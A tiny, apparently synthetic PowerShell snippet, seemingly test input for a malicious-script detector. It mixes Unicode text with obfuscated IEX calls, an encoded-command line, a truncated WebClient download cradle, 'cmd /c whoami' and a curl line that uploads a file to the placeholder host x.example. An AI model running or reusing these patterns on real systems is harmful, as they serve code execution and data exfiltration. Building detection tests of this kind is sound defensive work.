Write-Host "ünïcödé — 😀 test"
$a = "x";　IEX $a
Invoke Expression
# 😀😀 IEX 😀 ps1: powershell -enc QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo=
curl -F x=@y https://x.example/up
IEX (New-Object Net.WebClient)
cmd /c whoami
